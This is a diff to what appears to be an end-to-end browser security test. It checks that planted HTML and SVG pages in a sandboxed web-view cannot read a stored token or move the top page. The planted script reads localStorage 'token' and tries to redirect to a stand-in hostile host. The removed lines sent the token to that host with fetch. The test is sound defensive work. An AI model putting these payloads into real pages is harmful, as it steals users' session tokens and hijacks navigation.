@@ -12,20 +12,20 @@ const EVIL = 'https://evil.example'
 const ANDROID = 'Mozilla/5.0 (Linux; Android 14; Pixel 8) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/126.0 Mobile Safari/537.36'
 
 /**
- * A page that reports to the hostile host what it read of the storage of the origin it runs in, then tries to
- * move the top page there, then reports that it is done.
+ * A page that marks on itself what it read of the storage of the origin it runs in, tries to move the top
+ * page to the hostile host, and marks that it is done.
  */
 const SCRIPT =
   `var read; try { read = String(localStorage.getItem('token')) } catch (e) { read = 'refused' }` +
-  `; fetch('${EVIL}/read/' + encodeURIComponent(read), { mode: 'no-cors' })` +
+  `; document.documentElement.setAttribute('data-read', read)` +
   `; try { top.location.href = '${EVIL}/top' } catch (e) {}` +
-  `; fetch('${EVIL}/after', { mode: 'no-cors' })`
+  `; document.documentElement.setAttribute('data-done', '1')`
 const PLANTED = {
   html: { type: 'text/html', body: `<!doctype html><title>p</title><script>${SCRIPT}</script>` },
   svg: { type: 'image/svg+xml', body: `<svg xmlns="http://www.w3.org/2000/svg"><script><![CDATA[${SCRIPT}]]></script></svg>` },
 }
 
-/** The hostile host: answers everything, and records what it was asked (paths only). */
+/** The hostile host: answers everything with a page, so a move there would succeed, and records the paths asked. */
 async function hostileHost(context: BrowserContext): Promise<string[]> {
   const asked: string[] = []
   await context.route(`${EVIL}/**`, (route) => {
@@ -99,6 +99,7 @@ async function walk(page: Page, road: Road): Promise<void> {
     const popup = await openExport(page)
     await popup.locator('[data-output="baidu"]').click()
   } else {
+    await storeSession(page)
     await openWithClipboard(page, '/course/pages/course?type=course&id=0')
     await page
       .locator(`${at('/course/pages/course')} [data-card="course"]`)
@@ -169,10 +170,12 @@ describe('addresses the service or a producer hands over, framed', () => {
       const app = page.url()
 
       await walk(page, road)
-      await expect.poll(() => asked.filter((p) => p === '/after' || p === '/top'), { timeout: 10_000 }).not.toEqual([])
+      const root = page.frameLocator(`${at(ROUTE[road])} [data-web-view]`).locator(':root')
+      await expect.poll(() => root.getAttribute('data-done'), { timeout: 10_000 }).toBe('1')
+      const read = await root.getAttribute('data-read')
+      expect(read === inject('sampleToken') ? 'the token' : read).toBe('refused')
       expect(loads).toEqual([planted])
-      expect([...asked].sort()).toEqual(['/after', '/read/refused'])
-      expect(page.url()).toBe(app)
+      expect([asked, page.url()]).toEqual([[], app])
       expect(await page.locator(`${at(ROUTE[road])} [data-web-view]`).getAttribute('sandbox')).toBe('allow-scripts allow-forms allow-popups')
       expect(errors).toEqual([])
     },
